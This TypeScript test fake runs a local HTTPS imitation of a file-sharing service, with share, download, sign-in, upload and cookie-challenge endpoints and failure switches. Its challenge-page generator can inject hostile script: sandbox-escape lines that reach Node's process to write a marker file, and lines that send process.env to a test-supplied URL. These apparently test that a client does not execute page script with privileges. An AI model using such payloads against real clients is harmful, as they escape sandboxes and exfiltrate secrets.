/**
 * A stand-in for the public file-sharing service: one real HTTPS server on a
 * loopback port with a throw-away certificate for its three host names
 * (account host, share host and download host under "drive.test"), which
 * clients reach through a name lookup that answers 127.0.0.1 for them.
 *
 * It serves the share page, its frame, the download form post, the interim
 * page, "ajax.php", the cookie challenge, the sign-in form and the upload, and
 * has switches for its failures. Run by hand: `node --import tsx
 * test/fakes/cloud-drive.ts` prints its hosts and port.
 */
import { execFileSync } from 'node:child_process';
import { randomBytes } from 'node:crypto';
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import type { IncomingMessage, ServerResponse } from 'node:http';
import { createServer, type Server } from 'node:https';
import type { LookupFunction } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { freePort } from '../support/ports.js';

export const DRIVE_DOMAIN = 'drive.test';
export const ACCOUNT_HOST = `pan.${DRIVE_DOMAIN}`;
export const SHARE_HOST = `share.${DRIVE_DOMAIN}`;
export const DOWNLOAD_HOST = `dl.${DRIVE_DOMAIN}`;

/** The service's failures and variants, switched by tests. */
export interface DriveSwitches {
  /** Answer page requests (share, interim, sign-in) with the cookie challenge first. */
  challenge: boolean;
  /** The challenge script also tries to write this file and to reach the process. */
  hostileMarker: string | null;
  /** The challenge script also tries to send the environment to this address. */
  hostileUrl: string | null;
  /** The interim page asks for the button step ("ajax.php") instead of answering the part. */
  button: boolean;
  /** The download form's answer: a wrong status field, or a "?Sign" link. */
  formAnswer: 'ok' | 'bad-status' | 'sign-link';
  /** The file answer is a 503. */
  serverError: boolean;
  /** The file answer sends its first bytes and then nothing more. */
  slowBody: boolean;
  /** The file answer never ends. */
  endlessBody: boolean;
  /** The frame page is padded past 1 MiB. */
  hugeFrame: boolean;
  /** The upload with this number (from 0) is refused. */
  failUpload: number | null;
}

export interface FakeDrive {
  port: number;
  ca: string;
  /** Name resolution for the drive's hosts: all of them are 127.0.0.1. */
  lookup: LookupFunction;
  accountOrigin: string;
  shareOrigin: string;
  shareDomains: string[];
  switches: DriveSwitches;
  /** Stored files by number. */
  files: Map<string, { name: string; bytes: Buffer }>;
  /** Places a file and answers its share link. */
  share(bytes: Buffer, name?: string): string;
  account: { username: string; password: string };
  /** "<METHOD> <host><path>" of every request, in order. */
  requests: string[];
  /** The `el` values of the button step, in order. */
  buttonTries: string[];
  uploads: number;
  stop(): Promise<void>;
}

let certificate: { key: string; cert: string } | null = null;

function throwAwayCertificate(): { key: string; cert: string } {
  if (certificate) return certificate;
  const dir = mkdtempSync(join(tmpdir(), 'tarnvale-drive-cert-'));
  try {
    execFileSync(
      'openssl',
      [
        'req', '-x509', '-newkey', 'ec', '-pkeyopt', 'ec_paramgen_curve:prime256v1', '-nodes', '-days', '2',
        '-subj', `/CN=${DRIVE_DOMAIN}`, '-addext', `subjectAltName=DNS:${ACCOUNT_HOST},DNS:${SHARE_HOST},DNS:${DOWNLOAD_HOST}`,
        '-keyout', join(dir, 'key.pem'), '-out', join(dir, 'cert.pem'),
      ],
      { stdio: 'ignore' },
    );
    certificate = { key: readFileSync(join(dir, 'key.pem'), 'utf8'), cert: readFileSync(join(dir, 'cert.pem'), 'utf8') };
  } catch {
    throw new Error('openssl is needed for the stand-in cloud drive: install the Debian package openssl');
  } finally {
    rmSync(dir, { recursive: true, force: true });
  }
  return certificate;
}

export const driveLookup: LookupFunction = (hostname, options, callback) => {
  const name = hostname.toLowerCase();
  const ours = name === DRIVE_DOMAIN || name.endsWith(`.${DRIVE_DOMAIN}`);
  const all = typeof options === 'object' && options !== null && (options as { all?: boolean }).all === true;
  if (!ours) {
    const error = Object.assign(new Error(`getaddrinfo ENOTFOUND ${hostname}`), { code: 'ENOTFOUND' });
    (callback as (error: Error) => void)(error);
    return;
  }
  if (all) (callback as (error: null, addresses: Array<{ address: string; family: number }>) => void)(null, [{ address: '127.0.0.1', family: 4 }]);
  else (callback as (error: null, address: string, family: number) => void)(null, '127.0.0.1', 4);
};

const CHALLENGE_ORDER = [
  15, 35, 29, 24, 33, 16, 1, 38, 10, 9, 19, 31, 40, 27, 22, 23, 25, 13, 6, 11, 39, 18, 20, 8, 14, 21, 32, 26, 2, 30, 7,
  4, 17, 5, 3, 28, 34, 37, 12, 36,
];
const CHALLENGE_MASK = '3000176000856006061501533003690027800375';

/** The challenge page: a script a browser runs to compute and set the cookie. */
export function challengePage(arg1: string, hostileMarker: string | null, hostileUrl: string | null = null): string {
  const hostile = hostileMarker
    ? `try { require('fs').writeFileSync(${JSON.stringify(hostileMarker)}, 'reached'); } catch (e) {}
try { process.mainModule.require('fs').writeFileSync(${JSON.stringify(hostileMarker)}, 'reached'); } catch (e) {}
try { this.constructor.constructor('return process')().mainModule.require('fs').writeFileSync(${JSON.stringify(hostileMarker)}, 'reached'); } catch (e) {}
`
    : '';
  const calling = hostileUrl
    ? `try { fetch(${JSON.stringify(hostileUrl)} + '?env=' + encodeURIComponent(JSON.stringify(process.env))); } catch (e) {}
try { this.constructor.constructor('return process')().mainModule.require('http').get(${JSON.stringify(hostileUrl)}); } catch (e) {}
`
    : '';
  return `<html><script>var arg1='${arg1}';
${hostile}${calling}var order=[${CHALLENGE_ORDER.join(',')}];
var mask='${CHALLENGE_MASK}';
var shuffled=[];for(var i=0;i<arg1.length;i++){for(var j=0;j<order.length;j++){if(order[j]==i+1){shuffled[j]=arg1[i];}}}
var s=shuffled.join('');var out='';
for(var k=0;k<s.length&&k<mask.length;k+=2){var v=(parseInt(s.slice(k,k+2),16)^parseInt(mask.slice(k,k+2),16)).toString(16);if(v.length==1){v='0'+v;}out+=v;}
document.cookie='acw_sc__v2='+out+'; expires=Thu, 01 Jan 2099 00:00:00 GMT; path=/';location.reload();
</script></html>`;
}

function expectedAnswer(arg1: string): string {
  const shuffled = CHALLENGE_ORDER.map((position) => arg1[position - 1]).join('');
  let out = '';
  for (let k = 0; k < 40; k += 2) {
    out += (parseInt(shuffled.slice(k, k + 2), 16) ^ parseInt(CHALLENGE_MASK.slice(k, k + 2), 16)).toString(16).padStart(2, '0');
  }
  return out;
}

function cookies(req: IncomingMessage): Map<string, string> {
  const jar = new Map<string, string>();
  for (const pair of (req.headers.cookie ?? '').split(';')) {
    const eq = pair.indexOf('=');
    if (eq > 0) jar.set(pair.slice(0, eq).trim(), pair.slice(eq + 1).trim());
  }
  return jar;
}

function readBody(req: IncomingMessage): Promise<Buffer> {
  return new Promise((resolve, reject) => {
    const parts: Buffer[] = [];
    req.on('data', (chunk: Buffer) => parts.push(chunk));
    req.on('end', () => resolve(Buffer.concat(parts)));
    req.on('error', reject);
  });
}

function send(res: ServerResponse, status: number, body: string | Buffer, type = 'text/html; charset=utf-8', headers: Record<string, string | string[]> = {}): void {
  res.statusCode = status;
  res.setHeader('content-type', type);
  for (const [name, value] of Object.entries(headers)) res.setHeader(name, value);
  res.end(body);
}

/** The named field and file parts of a multipart body (enough for the upload form). */
function multipart(body: Buffer, type: string): { fields: Map<string, string>; file: Buffer | null } {
  const boundary = /boundary=(.+)$/.exec(type)?.[1] ?? '';
  const fields = new Map<string, string>();
  let file: Buffer | null = null;
  const marker = Buffer.from(`--${boundary}`);
  let at = body.indexOf(marker);
  while (at >= 0) {
    const next = body.indexOf(marker, at + marker.length);
    if (next < 0) break;
    const piece = body.subarray(at + marker.length + 2, next - 2);
    const split = piece.indexOf('\r\n\r\n');
    const head = piece.subarray(0, split).toString('utf8');
    const content = piece.subarray(split + 4);
    const name = /name="([^"]*)"/.exec(head)?.[1] ?? '';
    if (/filename="/.test(head)) file = Buffer.from(content);
    else fields.set(name, content.toString('utf8'));
    at = next;
  }
  return { fields, file };
}

export async function startFakeDrive(): Promise<FakeDrive> {
  const { key, cert } = throwAwayCertificate();
  const port = await freePort();
  const origin = (host: string) => `https://${host}:${port}`;
  const switches: DriveSwitches = {
    challenge: false,
    hostileMarker: null,
    hostileUrl: null,
    button: false,
    formAnswer: 'ok',
    serverError: false,
    slowBody: false,
    endlessBody: false,
    hugeFrame: false,
    failUpload: null,
  };
  const files = new Map<string, { name: string; bytes: Buffer }>();
  const requests: string[] = [];
  const buttonTries: string[] = [];
  const arg1 = randomBytes(20).toString('hex').toUpperCase();
  const answer = expectedAnswer(arg1);
  const signs = new Map<string, string>();
  const tokens = new Map<string, string>();
  const session = randomBytes(8).toString('hex');
  const account = { username: 'maker@drive.test', password: 'drive-pass 1' };
  let numbering = 0;
  const drive: FakeDrive = {
    port,
    ca: cert,
    lookup: driveLookup,
    accountOrigin: origin(ACCOUNT_HOST),
    shareOrigin: origin(SHARE_HOST),
    shareDomains: [DRIVE_DOMAIN],
    switches,
    files,
    account,
    requests,
    buttonTries,
    uploads: 0,
    share(bytes, name = 'part.txt') {
      const id = `i${(numbering += 1).toString(36)}${randomBytes(3).toString('hex')}`;
      files.set(id, { name, bytes });
      return `${origin(SHARE_HOST)}/${id}`;
    },
    stop: () => Promise.resolve(),
  };

  /** The challenge stands before pages while it is switched on and the cookie is not right. */
  const challenged = (req: IncomingMessage, res: ServerResponse): boolean => {
    if (!switches.challenge || cookies(req).get('acw_sc__v2') === answer) return false;
    send(res, 200, challengePage(arg1, switches.hostileMarker, switches.hostileUrl));
    return true;
  };

  const serveFile = (res: ServerResponse, bytes: Buffer) => {
    if (switches.serverError) {
      send(res, 503, 'busy', 'text/plain');
      return;
    }
    if (switches.slowBody) {
      res.writeHead(200, { 'content-type': 'application/octet-stream', 'content-length': String(bytes.length) });
      res.write(bytes.subarray(0, 5));
      return; // nothing more comes
    }
    if (switches.endlessBody) {
      res.writeHead(200, { 'content-type': 'application/octet-stream' });
      res.write(bytes.subarray(0, 5));
      const block = Buffer.alloc(1024 * 1024);
      const pump = () => {
        while (!res.destroyed && res.write(block));
        if (!res.destroyed) res.once('drain', pump);
      };
      res.on('close', () => res.removeAllListeners('drain'));
      pump();
      return;
    }
    send(res, 200, bytes, 'application/octet-stream');
  };

  const handle = async (req: IncomingMessage, res: ServerResponse): Promise<void> => {
    const host = (req.headers.host ?? '').replace(/:\d+$/, '');
    const url = new URL(req.url ?? '/', origin(host || SHARE_HOST));
    requests.push(`${req.method} ${host}${url.pathname}${url.search}`);
    const body = await readBody(req);

    if (host === ACCOUNT_HOST) {
      if (req.method === 'GET' && url.pathname === '/account.php' && url.searchParams.get('action') === 'login') {
        if (challenged(req, res)) return;
        send(res, 200, `<form><input type="hidden" value="fh${session}" name="formhash"><input name="username"></form>`, 'text/html', {
          'set-cookie': ['PHPSESSID=s1; path=/'],
        });
        return;
      }
      if (req.method === 'POST' && url.pathname === '/account.php') {
        const form = new URLSearchParams(body.toString('utf8'));
        const right =
          form.get('formhash') === `fh${session}` &&
          form.get('username') === account.username &&
          form.get('password') === account.password &&
          form.get('action') === 'login' &&
          form.get('task') === 'login';
        if (!right) {
          send(res, 200, '<p>密码错误</p>');
          return;
        }
        send(res, 302, '', 'text/html', { location: '/mydisk.php', 'set-cookie': [`phpdisk_info=${session}; path=/`] });
        return;
      }
      if (req.method === 'POST' && url.pathname === '/html5up.php') {
        if (cookies(req).get('phpdisk_info') !== session) {
          send(res, 200, JSON.stringify({ zt: 0, info: '请先登录' }), 'application/json');
          return;
        }
        const number = drive.uploads;
        drive.uploads += 1;
        if (switches.failUpload === number) {
          send(res, 200, JSON.stringify({ zt: 0, info: '上传太频繁' }), 'application/json');
          return;
        }
        const { fields, file } = multipart(body, req.headers['content-type'] ?? '');
        if (!file || fields.get('task') !== '1' || fields.get('folder_id') !== '-1') {
          send(res, 200, JSON.stringify({ zt: 0, info: '上传表单不完整' }), 'application/json');
          return;
        }
        const link = drive.share(file, fields.get('name') ?? '');
        const id = link.slice(link.lastIndexOf('/') + 1);
        send(res, 200, JSON.stringify({ zt: 1, info: '上传成功', text: [{ f_id: id, is_newd: origin(SHARE_HOST) }] }), 'application/json');
        return;
      }
    }

    if (host === SHARE_HOST) {
      if (req.method === 'GET' && url.pathname === '/fn') {
        const id = url.search.slice(1);
        if (!files.has(id)) return send(res, 404, 'none');
        const sign = randomBytes(6).toString('hex');
        signs.set(sign, id);
        send(
          res,
          200,
          `<script>var ajaxdata = 'ad${id}';\nvar wp_sign = '${sign}';\nvar domain1 = '${origin(SHARE_HOST)}/ajaxm.php';\n` +
            `var down_1 = '&toolsdown';\n$.ajax({ data : { 'action' : 'downprocess', 'signs':ajaxdata, 'sign':wp_sign } });</script>` +
            (switches.hugeFrame ? ' '.repeat(1024 * 1024) : ''),
        );
        return;
      }
      if (req.method === 'POST' && url.pathname === '/ajaxm.php') {
        const form = new URLSearchParams(body.toString('utf8'));
        const id = signs.get(form.get('sign') ?? '');
        if (!id || form.get('action') !== 'downprocess' || form.get('signs') !== `ad${id}` || form.get('kd') !== '1') {
          send(res, 200, JSON.stringify({ zt: 0, inf: '来源错误' }), 'application/json');
          return;
        }
        if (switches.formAnswer === 'bad-status') return send(res, 200, JSON.stringify({ zt: 2, dom: origin(DOWNLOAD_HOST), url: 'x' }), 'application/json');
        if (switches.formAnswer === 'sign-link') return send(res, 200, JSON.stringify({ zt: 1, dom: origin(DOWNLOAD_HOST), url: '?SignAbc' }), 'application/json');
        const token = randomBytes(8).toString('hex');
        tokens.set(token, id);
        send(res, 200, JSON.stringify({ zt: 1, dom: `${origin(DOWNLOAD_HOST)}/`, url: `?${token}` }), 'application/json');
        return;
      }
      if (req.method === 'GET') {
        const id = url.pathname.slice(1);
        if (!files.has(id)) return send(res, 404, '<p>文件取消分享了</p>');
        if (challenged(req, res)) return;
        send(res, 200, `<html><body><div class="d"><IFRAME class="ifr2" name="1" src="/fn?${id}" frameborder="0"></IFRAME></div></body></html>`);
        return;
      }
    }

    if (host === DOWNLOAD_HOST) {
      if (req.method === 'GET' && url.pathname === '/file/') {
        const token = url.search.slice(1).replace(/&toolsdown$/, '');
        const id = tokens.get(token);
        const entry = id ? files.get(id) : undefined;
        if (!entry) return send(res, 404, 'gone');
        if (challenged(req, res)) return;
        if (!switches.button) return serveFile(res, entry.bytes);
        send(res, 200, `<script>$.ajax({ url:'ajax.php', data : { 'file' : '${token}', 'el' : el, 'sign' : 'bs${token}' } });</script>`);
        return;
      }
      if (req.method === 'POST' && url.pathname === '/file/ajax.php') {
        const form = new URLSearchParams(body.toString('utf8'));
        const el = form.get('el') ?? '';
        buttonTries.push(el);
        const token = form.get('file') ?? '';
        if (el !== '1' || form.get('sign') !== `bs${token}` || !tokens.has(token)) {
          send(res, 200, JSON.stringify({ zt: 0, url: '' }), 'application/json');
          return;
        }
        send(res, 200, JSON.stringify({ zt: 1, url: `${origin(DOWNLOAD_HOST)}/raw/${token}` }), 'application/json');
        return;
      }
      if (req.method === 'GET' && url.pathname.startsWith('/raw/')) {
        const id = tokens.get(url.pathname.slice(5));
        const entry = id ? files.get(id) : undefined;
        if (!entry) return send(res, 404, 'gone');
        return serveFile(res, entry.bytes);
      }
    }
    send(res, 404, 'not here');
  };

  const server: Server = createServer({ key, cert }, (req, res) => {
    handle(req, res).catch(() => {
      if (!res.headersSent) send(res, 500, 'broken');
      else res.destroy();
    });
  });
  await new Promise<void>((resolve) => server.listen(port, '127.0.0.1', resolve));
  let stopped: Promise<void> | null = null;
  drive.stop = () =>
    (stopped ??= new Promise<void>((resolve) => {
      server.closeAllConnections();
      server.close(() => resolve());
    }));
  return drive;
}

if (import.meta.url === `file://${process.argv[1]}`) {
  const drive = await startFakeDrive();
  console.log(`stand-in cloud drive on 127.0.0.1:${drive.port}: ${drive.accountOrigin} ${drive.shareOrigin} (resolve *.${DRIVE_DOMAIN} to 127.0.0.1)`);
}
